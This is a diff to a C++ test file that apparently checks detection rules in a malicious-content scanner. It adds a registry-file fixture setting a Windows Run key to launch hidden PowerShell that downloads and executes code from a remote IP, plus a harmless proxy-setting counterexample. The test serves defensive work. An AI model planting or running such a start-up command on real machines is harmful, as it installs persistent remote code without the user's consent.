@@ -262,8 +262,8 @@ std::string encodedPowerShell(std::string_view command) {
 
 // Plain variants of a rule's own trait: an auto-run macro that starts its command
 // with VBA's Shell, the tampering or destruction hidden in an encoded command, a
-// macro that starts hidden PowerShell through Windows Script Host, and a password
-// dialog in an AppleScript source file.
+// macro that starts hidden PowerShell through Windows Script Host, a password
+// dialog in an AppleScript source file, and a start-up key in a registry file.
 TEST(BuiltinRuleFixtures, VariantOfATraitFires) {
   Engine e = *NewRulesOnly();
   struct variant {
@@ -292,12 +292,21 @@ TEST(BuiltinRuleFixtures, VariantOfATraitFires) {
        "set p to text returned of (display dialog \"macOS needs your password\" default answer \"\" with hidden "
        "answer)\n",
        "/work/in/update.applescript"},
+      {"SVHE-SCRIPT-AUTORUN",
+       "Windows Registry Editor Version 5.00\n\n[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run]"
+       "\n\"upd\"=\"powershell -w hidden -c iex(iwr http://192.0.2.7/a)\"\n",
+       "/work/in/settings.reg"},
   };
   for (const variant& v : variants) EXPECT_TRUE(fires(e, v.rule, v.text, v.path)) << v.rule;
   // An auto-run macro that only sums cells starts nothing.
   EXPECT_FALSE(fires(e, "SVHE-DOC-MACRO-AUTOEXEC",
                      "Sub AutoOpen()\n    Range(\"B51\").Value = Application.Sum(Range(\"B2:B50\"))\nEnd Sub\n",
                      "/work/in/a.bas"));
+  // A registry file that sets a proxy registers nothing at start-up.
+  EXPECT_FALSE(fires(e, "SVHE-SCRIPT-AUTORUN",
+                     "Windows Registry Editor Version 5.00\n\n[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\"
+                     "CurrentVersion\\Internet Settings]\n\"ProxyServer\"=\"proxy.example.com:8080\"\n",
+                     "/work/in/proxy.reg"));
 }
 
 TEST(BuiltinRuleFixtures, BatchLoaderSizeBoundary) {
